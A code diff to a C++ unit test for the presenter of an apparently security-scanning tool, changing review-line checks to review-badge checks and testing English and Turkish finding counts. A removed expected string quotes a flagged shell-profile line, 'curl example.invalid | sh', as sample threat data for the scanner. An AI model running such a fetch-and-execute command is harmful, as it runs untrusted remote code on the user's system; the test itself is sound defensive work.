@@ -74,12 +74,11 @@ TEST(ProtectionPresenterTest, OnlyWholeItemsTheEngineLetsGoAreOfferedToTheTrash)
        }) {
     SCOPED_TRACE(c.name);
     EXPECT_EQ(ProtP::offersRemoval(c.finding), c.offered);
-    EXPECT_EQ(ProtP::reviewLine(c.finding, VornLanguage::en).has_value(), c.reviewNote);
+    EXPECT_EQ(ProtP::reviewBadge(c.finding, VornLanguage::en).has_value(), c.reviewNote);
   }
-  EXPECT_EQ(ProtP::reviewLine(threat("bashrc", ThreatSeverity::high, "/home/tester/.bashrc", true, true),
-                          VornLanguage::en),
-            "Line 12: curl example.invalid | sh — review and edit this line; the file itself is never moved to the "
-            "Trash");
+  EXPECT_EQ(ProtP::reviewBadge(threat("bashrc", ThreatSeverity::high, "/home/tester/.bashrc", true, true),
+                               VornLanguage::tr),
+            "Yalnızca inceleme");
   EXPECT_EQ(ProtP::threatCount(0, VornLanguage::en), "0 finding(s)");
   EXPECT_EQ(ProtP::threatCount(3, VornLanguage::tr), "3 bulgu");
 }
